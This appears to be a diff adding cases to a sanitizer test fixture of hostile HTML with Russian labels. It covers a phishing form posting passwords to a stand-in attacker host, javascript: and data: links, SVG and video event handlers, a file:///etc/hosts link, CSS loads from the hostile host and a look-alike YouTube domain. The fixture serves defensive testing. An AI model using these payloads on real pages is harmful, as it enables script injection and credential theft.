@@ -75,6 +75,47 @@ export const HOSTILE_CASES: readonly HostileCase[] = [
       `<noscript><p title="</noscript><img src=x onerror=${ran('noscript')}>"></noscript>` +
       `<style><img src=x onerror="${ran('style')}"></style>`,
   },
+  {
+    name: 'phishing-form',
+    html:
+      `<form action="${at('steal')}" method="post"><input name="password" value="пароль">` +
+      `<input type="submit" value="отправить"><button>войти</button></form>`,
+  },
+  {
+    name: 'other-schemes',
+    html:
+      `<a href="data:text/html,<script>${ran('data-link')}</script>">данные</a> ` +
+      `<a href="sms:+70000000000?body=x">смс</a> <a href="intent://x#Intent;scheme=a;end">интент</a> ` +
+      `<a href="${at('plain-http')}">обычная</a> <a href="file:///etc/hosts">файл</a>`,
+  },
+  {
+    name: 'area-link',
+    html:
+      `<img alt="карта" usemap="#hostile-map" width="60" height="30" ` +
+      `src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">` +
+      `<img alt="" src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='${ran('svg-data').replace(/'/g, '&quot;')}'/>">` +
+      `<map name="hostile-map"><area shape="rect" coords="0,0,60,30" alt="область" ` +
+      `href="javascript:${ran('area')}"></map>`,
+  },
+  {
+    name: 'svg-links',
+    html:
+      `<svg width="120" height="20"><a href="javascript:${ran('svg-a')}"><text x="0" y="15">свг</text></a>` +
+      `<a xlink:href="${at('svg-xlink')}"><text x="50" y="15">свг2</text></a></svg>`,
+  },
+  {
+    name: 'css-loads',
+    html:
+      `<style>@import url(${at('import.css')}); p { color: #333 }</style>` +
+      `<div style="background: url(${at('bg.png')})">фон2</div>` +
+      `<style>div { background-image: url(${at('rule.png')}) }</style>`,
+  },
+  {
+    name: 'video-scripts',
+    html:
+      `<video src="${at('video.mp4')}" onloadstart="${ran('video')}"></video>` +
+      `<iframe src="https://www.youtube-nocookie.com.${HOSTILE_HOST}/embed/x"></iframe>`,
+  },
 ];
 
 /** The words the hostile page ends with: a page that shows them was not swallowed on the way. */
